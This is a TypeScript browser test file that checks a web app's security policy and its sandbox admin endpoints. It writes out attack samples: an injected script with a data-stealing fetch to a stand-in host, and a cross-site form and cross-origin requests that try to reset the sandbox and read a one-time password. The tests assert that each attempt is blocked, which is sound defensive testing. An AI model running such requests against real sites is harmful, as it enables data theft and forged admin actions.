import { createServer, type Server } from 'node:http';
import { DEMO_MOBILE, expect, test } from './fixtures.ts';
import { signedIn } from './helpers.ts';

test('the client is served under its security policy and runs under it', async ({
  page,
  sandbox,
  pageGuard,
}) => {
  const reply = await page.goto('/');
  const headers = reply!.headers();
  expect(headers['content-security-policy']).toContain("script-src 'self'");
  expect(headers['content-security-policy']).toContain("connect-src 'self'");
  expect(headers['content-security-policy']).toContain("frame-ancestors 'self'");
  expect(headers['x-content-type-options']).toBe('nosniff');
  expect(headers['referrer-policy']).toBe('same-origin');

  await signedIn(page, sandbox);
  await expect(page.getByRole('button', { name: 'IND vs AUS' })).toBeVisible();

  // What the policy is for: an injected inline script does not run and nothing leaves for another origin.
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.body.append(script);
    let fetched = 'sent';
    await fetch('http://example.com/steal').catch(() => (fetched = 'blocked'));
    return { injected: (window as { __injected?: boolean }).__injected === true, fetched };
  });
  expect(outcome).toEqual({ injected: false, fetched: 'blocked' });
  // The guard saw both violations; they were ours, so they do not fail this journey.
  await expect.poll(() => pageGuard.problems.filter((p) => p.includes('CSP violation')).length).toBe(2);
  pageGuard.forgive(/CSP violation|Content Security Policy/);
});

test('a page on another origin cannot reset the sandbox or read a one-time password', async ({
  page,
  sandbox,
  pageGuard,
}) => {
  await sandbox.call('login', { user_name: DEMO_MOBILE, type: 'phone', language: 'en' });
  await sandbox.advanceClock(3_600_000);
  const clockBefore = (await (await sandbox.request.get('/__sandbox/clock')).json()) as { now: string };
  // A foreign site on loopback, so only the sandbox's own rules stand between it and the admin calls.
  const foreign: Server = createServer((_req, res) => {
    res.writeHead(200, { 'Content-Type': 'text/html' });
    res.end(`<!doctype html><title>Elsewhere</title>
<form id="f" method="POST" action="${sandbox.url}/__sandbox/reset" enctype="text/plain">
<input name='{"a":"' value='"}'></form>`);
  });
  await new Promise<void>((done) => foreign.listen(0, '127.0.0.1', done));
  const foreignUrl = `http://127.0.0.1:${(foreign.address() as { port: number }).port}/`;
  try {
    await page.goto(foreignUrl);
    const attempts = await page.evaluate(async (target) => {
      const tries = [
        fetch(`${target}/__sandbox/reset`, { method: 'POST', mode: 'no-cors', body: '{}' }),
        fetch(`${target}/__sandbox/reset`, {
          method: 'POST',
          mode: 'no-cors',
          headers: { 'Content-Type': 'text/plain' },
          body: '{}',
        }),
        fetch(`${target}/__sandbox/reset`, {
          method: 'POST',
          headers: { 'Content-Type': 'application/json' },
          body: '{}',
        }),
        fetch(`${target}/__sandbox/otp?mobile=9999999999`).then((r) => r.text()),
      ];
      return (await Promise.allSettled(tries)).map((r) =>
        r.status === 'fulfilled' ? (typeof r.value === 'string' ? r.value : r.value.type) : 'failed',
      );
    }, sandbox.url);
    // no-cors replies are opaque; the JSON post and the OTP read never get past the browser.
    expect(attempts).toEqual(['opaque', 'opaque', 'failed', 'failed']);
    await Promise.all([
      page.waitForURL(`${sandbox.url}/__sandbox/reset`),
      page.locator('#f').evaluate((f: HTMLFormElement) => f.submit()),
    ]);
    await expect(page.locator('body')).toContainText('admin calls');
  } finally {
    foreign.close();
  }
  const clockAfter = (await (await sandbox.request.get('/__sandbox/clock')).json()) as { now: string };
  expect(Date.parse(clockAfter.now) - Date.parse(clockBefore.now)).toBeLessThan(60_000);
  expect(Date.parse(clockAfter.now) - Date.now()).toBeGreaterThan(3_000_000);
  // The browser's CORS notes about the refused reads are expected here.
  pageGuard.forgive(/CORS|blocked|ERR_FAILED/);
});
